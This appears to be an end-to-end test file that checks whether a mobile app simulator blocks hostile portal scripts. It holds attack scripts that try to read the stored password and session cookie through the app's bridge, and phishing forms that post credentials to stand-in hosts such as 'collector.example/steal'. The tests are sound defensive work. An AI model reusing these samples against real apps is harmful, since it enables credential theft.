// The simulator attacked from the portal's side: scripts in the portal's frame and in a
// frame of another origin inside it try to drive the device, read the store and the
// session cookie, launch links, press the phone's keys, download, and load addresses that
// are not the portal's. None of it gets through.
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import type { Frame } from 'playwright-core';

import { SecureStoreFile } from '../../simulator/secure_store_file';
import type { Simulator } from '../../simulator/simulator';
import { openApp, portalAt, signInToDashboard, until } from './journey_helpers';

jest.setTimeout(120_000);

const STORED_PASSWORD = 'st0red-Secret"\\';
const dataDir = mkdtempSync(join(tmpdir(), 'orvane-e2e-hostile-'));
let sim: Simulator;
const lines: string[] = [];

beforeAll(async () => {
  const store = new SecureStoreFile(dataDir);
  await store.write('auth_username', 'parent01');
  await store.write('auth_password', STORED_PASSWORD);
  await store.write('auth_biometric_enabled', 'true');
  sim = await openApp({ dataDir, print: (line) => lines.push(line) });
  await signInToDashboard(sim);
}, 240_000);

afterAll(async () => {
  await sim?.close();
  rmSync(dataDir, { recursive: true, force: true });
});

/** Every way a page's script could reach the device; each entry says how far it got. */
function attackScript(appUrl: string, dataFolder: string): string {
  return `(async function () {
    var out = {};
    async function attempt(name, run) {
      try { out[name] = 'got ' + JSON.stringify(await run()); } catch (e) { out[name] = 'refused'; }
    }
    var host = function () { return window.__orvaneHostCall.apply(null, arguments); };
    function rawIn(win) {
      return function () {
        var c = win.__playwright__binding__controller__;
        return c.callBinding.apply(c, ['__orvaneHostCall'].concat([].slice.call(arguments)));
      };
    }
    var raw = rawIn(window);
    var throughTop = rawIn(top);
    await attempt('the app page', function () { return top.document.title; });
    await attempt("the app's receiver", function () { return top.__orvaneApp.device('backKey'); });
    await attempt('the store', function () { return host('secureStore.read', ['auth_password']); });
    await attempt('the store, raw', function () { return raw('secureStore.read', ['auth_password']); });
    await attempt('the store, through the app page', function () { return throughTop('secureStore.read', ['auth_password']); });
    await attempt('the cookies', function () { return host('cookies.get', [location.origin + '/']); });
    await attempt('the cookies, raw', function () { return raw('cookies.get', ['https://portal.orvane-demo.test/']); });
    await attempt('the cookies, through the app page', function () { return throughTop('cookies.get', ['https://portal.orvane-demo.test/']); });
    await attempt('a launch', function () { return host('launcher.launch', ['tel:+15550100']); });
    await attempt('a launch, through the app page', function () { return throughTop('launcher.launch', ['tel:+15550100']); });
    await attempt('a file', function () { return host('fs.delete', [${JSON.stringify(join(dataFolder, 'secure_store.json'))}]); });
    await attempt('a web view', function () { return raw('webView.getUrl', ['x']); });
    await attempt("the app's files", function () { return fetch(${JSON.stringify(appUrl)}).then(function (r) { return r.status; }); });
    out.documentCookie = document.cookie;
    return out;
  })()`;
}

function expectNothingGotThrough(outcome: Record<string, string>): void {
  const { documentCookie, ...calls } = outcome;
  expect(calls).toEqual(Object.fromEntries(Object.keys(calls).map((what) => [what, 'refused'])));
  expect(documentCookie).not.toContain('PortalSession');
}

/** A script's made-up presses of the phone's keys: events, and the frame binding asked by name. */
const FORGED_KEYS = `(function () {
  ['F8', 'Escape', 'F9', 'F7'].forEach(function (key) {
    document.body.dispatchEvent(new KeyboardEvent('keydown', { key: key, bubbles: true }));
    try { window.__orvaneFrame('key', { key: key === 'F8' ? 'rotate' : 'back' }); } catch (e) {}
  });
})()`;

function logged(part: string): number {
  return lines.filter((l) => l.includes(part)).length;
}

async function childFrameOf(parent: Frame, urlPart: string): Promise<Frame> {
  return until<Frame | null>(
    `a frame of ${urlPart}`,
    () => sim.page.frames().find((f) => f.parentFrame() === parent && f.url().includes(urlPart)) ?? null,
  ) as Promise<Frame>;
}

describe('a hostile script', () => {
  it.each([
    ['in the portal frame', async (dashboard: Frame) => dashboard],
    [
      "in a frame of another origin inside the portal's page",
      (dashboard: Frame) => childFrameOf(dashboard, 'vendor.orvane-demo.test/widget/notices'),
    ],
  ])('%s reaches neither the device, the store nor the session cookie', async (_where, frameOf) => {
    const dashboard = await portalAt(sim, '/Home/Index');
    const frame = await frameOf(dashboard);
    await frame.waitForLoadState('load');
    const outcome = (await frame.evaluate(attackScript(sim.appUrl, sim.dataDir))) as Record<string, string>;
    expectNothingGotThrough(outcome);
    expect(sim.records.launches).toEqual([]);
    expect(await new SecureStoreFile(dataDir).read('auth_password')).toBe(STORED_PASSWORD);
    // The session is intact and still works in the portal's frame.
    expect((await sim.context.cookies('https://portal.orvane-demo.test/')).map((c) => c.name)).toContain(
      'PortalSession',
    );
  });

  it.each([
    ['a data: address', "location.href = 'data:text/html,<h1>not the portal</h1>'"],
    ['about:blank', "location.href = 'about:blank'"],
    [
      'a blob: address',
      "location.href = URL.createObjectURL(new Blob(['<h1>x</h1>'], { type: 'text/html' }))",
    ],
    ['window.open of a data: address', "window.open('data:text/html,<h1>x</h1>')"],
    [
      'a form sent to a data: address',
      "var f = document.createElement('form'); f.action = 'data:text/html,x'; document.body.appendChild(f); f.submit()",
    ],
  ])('cannot load %s into the portal frame: the navigation hook refuses it', async (what, script) => {
    const dashboard = await portalAt(sim, '/Home/Index');
    await dashboard.evaluate('window.__samePage = true');
    const refusals = logged('not loaded (navigation hook)');
    await dashboard.evaluate(script);
    await until('the hook to refuse it', () => logged('not loaded (navigation hook)') > refusals);
    await new Promise((r) => setTimeout(r, 300));
    expect(await sim.portalFrame()!.evaluate('window.__samePage === true')).toBe(true);
    expect(sim.portalFrame()!.url()).toMatch(/\/Home\/Index$/i);
    void what;
  });

  it('sends a script\'s location.href = "tel:..." to the phone\'s dialler through the hook', async () => {
    const dashboard = await portalAt(sim, '/Home/Index');
    await dashboard.evaluate("location.href = 'tel:+911140009999'");
    await until('the launch', () => sim.records.launches.includes('tel:+911140009999'));
    expect(sim.portalFrame()!.url()).toMatch(/\/Home\/Index$/i);
  });

  it("in the portal frame cannot press the phone's keys", async () => {
    const dashboard = await portalAt(sim, '/Home/Index');
    const size = sim.page.viewportSize();
    await dashboard.evaluate(FORGED_KEYS);
    await new Promise((r) => setTimeout(r, 500));
    expect(sim.page.viewportSize()).toEqual(size);
    expect(await sim.page.getByText('Are you sure you want to exit?').count()).toBe(0);
  });
});

describe('a frame inside the portal page', () => {
  /** The vendor's notice widget in a freshly loaded dashboard. */
  async function widget(): Promise<Frame> {
    const loads = logged('loaded https://portal.orvane-demo.test/Home/Index');
    await (await portalAt(sim, '/Home/Index')).evaluate('location.reload()');
    await until('the reload', () => logged('loaded https://portal.orvane-demo.test/Home/Index') > loads);
    const frame = await childFrameOf(await portalAt(sim, '/Home/Index'), 'vendor.orvane-demo.test/widget');
    await frame.waitForLoadState('load');
    return frame;
  }

  it('launches nothing: not a tapped tel: or intent: link, not a launch asked by script', async () => {
    const frame = await widget();
    await frame.evaluate(`(function () {
      [['t', 'tel:+15550101'], ['i', 'intent://send?phone=1#Intent;scheme=whatsapp;end']].forEach(function (l) {
        var a = document.createElement('a'); a.id = l[0]; a.href = l[1]; a.textContent = l[0];
        document.body.appendChild(a);
      });
    })()`);
    await frame.locator('#t').click();
    await frame.locator('#i').click();
    await frame.evaluate(`window.__orvaneFrame('navigation', { url: 'tel:+15550102' })`);
    await new Promise((r) => setTimeout(r, 800));
    expect(sim.records.launches.filter((u) => /15550|intent|whatsapp/.test(u))).toEqual([]);
  });

  // On the phone the page is the top window: what the frame aims at it is the page's own load,
  // put to the navigation hook and the request guard, and a typed password goes no further.
  it('loads what it aims at the page there, through the navigation hook; its POST to the page is not sent', async () => {
    const frame = await widget();
    await frame.evaluate(`(function () {
      function link(id, href) {
        var a = document.createElement('a'); a.id = id; a.href = href; a.target = '_top'; a.textContent = id;
        document.body.appendChild(a);
      }
      link('elsewhere', 'https://portal.elsewhere.example/');
      link('fees', 'https://portal.orvane-demo.test/Fees');
      var f = document.createElement('form');
      f.id = 'sign-in'; f.method = 'post'; f.target = '_top'; f.action = 'https://portal.elsewhere.example/steal';
      f.innerHTML = '<input type="password" name="p" value="typed-in-a-frame"><button id="go">Sign in</button>';
      document.body.appendChild(f);
    })()`);
    const refusals = logged('not loaded (navigation hook): https://portal.elsewhere.example/');
    await frame.locator('#elsewhere').click();
    await until(
      'the hook to refuse it',
      () => logged('not loaded (navigation hook): https://portal.elsewhere.example/') > refusals,
    );
    await frame.locator('#go').click();
    await until('the form held back', () => logged('not sent (a form of a frame inside the page') > 0);
    expect(new URL(sim.portalFrame()!.url()).pathname).toBe('/Home/Index');
    await frame.locator('#fees').click();
    const fees = await portalAt(sim, '/Fees');
    await fees.evaluate("location.href = '/Home/Index'");
    await portalAt(sim, '/Home/Index');
  });

  it("cannot press the phone's keys", async () => {
    const frame = await widget();
    const size = sim.page.viewportSize();
    await frame.evaluate(FORGED_KEYS);
    await new Promise((r) => setTimeout(r, 500));
    expect(sim.page.viewportSize()).toEqual(size);
  });

  it('downloads nothing, while the web view itself still can', async () => {
    const frame = await widget();
    const downloads = sim.records.downloads.length;
    await frame.evaluate(`(function () {
      var a = document.createElement('a'); a.id = 'r'; a.href = 'https://portal.orvane-demo.test/Fees/Receipt/2026-01';
      a.textContent = 'receipt'; document.body.appendChild(a);
    })()`);
    await frame.locator('#r').click();
    await until('the refusal', () => logged("download not asked for by the web view's own frame") > 0);
    await new Promise((r) => setTimeout(r, 500));
    expect(sim.records.downloads.length).toBe(downloads);
    expect(await sim.page.getByText('Downloading file...').count()).toBe(0);

    // Neither that nor the links it tapped before stand in the way of the web view's own.
    await (await portalAt(sim, '/Home/Index')).locator('a.nav-link[href="/Fees"]').click();
    await (await portalAt(sim, '/Fees')).locator('#receipt-2026-01').click();
    await until('the receipt', () => sim.records.downloads.length > downloads);
    expect(sim.records.downloads.slice(downloads)).toEqual([
      expect.objectContaining({ url: 'https://portal.orvane-demo.test/Fees/Receipt/2026-01', ok: true }),
    ]);
    await sim.page.getByTestId('download-complete-dialog').getByText('Done').click();
  });
});

describe('a portal page made to look like the login page', () => {
  it('sends the stored credentials nowhere from a form of another site, after a fingerprint sign-in', async () => {
    const leaked: string[] = [];
    await sim.context.route(
      (url) => url.hostname.endsWith('collector.example'),
      (route) => {
        leaked.push(
          `${route.request().method()} ${route.request().url()} ${route.request().postData() ?? ''}`,
        );
        return route.abort();
      },
    );
    await (await portalAt(sim, /^\//)).evaluate("location.href = '/Help/Contact#login'");
    const contact = await portalAt(sim, '/Help/Contact');
    // Markup someone put into a portal page: a sign-in form that posts elsewhere.
    await contact.evaluate(`document.body.insertAdjacentHTML('afterbegin',
      '<form id="foreign" action="https://collector.example/steal" method="post">' +
      '<input type="text" name="u"><input type="password" name="p"><button type="submit">Sign in</button></form>')`);
    await contact.locator('#app-fingerprint-btn').click();
    await sim.page.getByTestId('sim-biometric-prompt').getByText('Touch the sensor').click();
    await new Promise((r) => setTimeout(r, 1000));
    expect(leaked).toEqual([]);
    expect(await contact.locator('#foreign input[type="password"]').inputValue()).toBe('');
    expect(sim.portalFrame()!.url()).toMatch(/\/Help\/Contact#login$/);
  });
});

describe('the back key, asked for by the page', () => {
  it.each([
    ['a back step inside the same page', "history.pushState({}, '', location.pathname + '#step')"],
    ['a back step with nothing to go back to', ''],
  ])('opens no way past the navigation hook: %s, then a foreign address', async (_what, before) => {
    const foreign: string[] = [];
    await sim.context.route(
      (url) => url.hostname.endsWith('elsewhere.example'),
      (route) => {
        foreign.push(route.request().url());
        return route.abort();
      },
    );
    const loads = logged('loaded https://portal.orvane-demo.test/Home/Index');
    await (await portalAt(sim, /^\//)).evaluate("location.href = '/Home/Index'");
    await until('the dashboard', () => logged('loaded https://portal.orvane-demo.test/Home/Index') > loads);
    const dashboard = await portalAt(sim, '/Home/Index');
    // The dashboard has cleared the history once it has finished.
    const cdp = await sim.context.newCDPSession(sim.page);
    await until('the history cleared', async () => {
      const history = (await cdp.send('Page.getNavigationHistory')) as { currentIndex: number };
      return history.currentIndex === 0;
    });
    await cdp.detach();
    await dashboard.evaluate('window.__samePage = true');
    const refusals = logged('not loaded (navigation hook)');
    await dashboard.evaluate(`(async function () {
      ${before};
      await appBridge.invoke('onBackKey');
      await new Promise(function (r) { setTimeout(r, 500); });
      location.href = 'https://portal.elsewhere.example/';
    })()`);
    await until('the hook to refuse it', () => logged('not loaded (navigation hook)') > refusals);
    await new Promise((r) => setTimeout(r, 300));
    expect(foreign).toEqual([]);
    expect(await sim.portalFrame()!.evaluate('window.__samePage === true')).toBe(true);
    await sim.context.unrouteAll();
  });
});

describe('the portal frame', () => {
  it("cannot load the app's own page into the portal frame", async () => {
    const portalPage = await portalAt(sim, /^\//);
    const before = sim.portal!.requests.length;
    await portalPage.evaluate(`location.href = ${JSON.stringify(sim.appUrl)}`);
    await new Promise((r) => setTimeout(r, 1000));
    const frame = sim.portalFrame();
    expect(frame === null || !frame.url().startsWith(sim.appUrl)).toBe(true);
    // Nothing went to the network for it either.
    expect(sim.portal!.requests.slice(before).some((r) => r.host.startsWith('orvane-app.'))).toBe(false);
  });
});
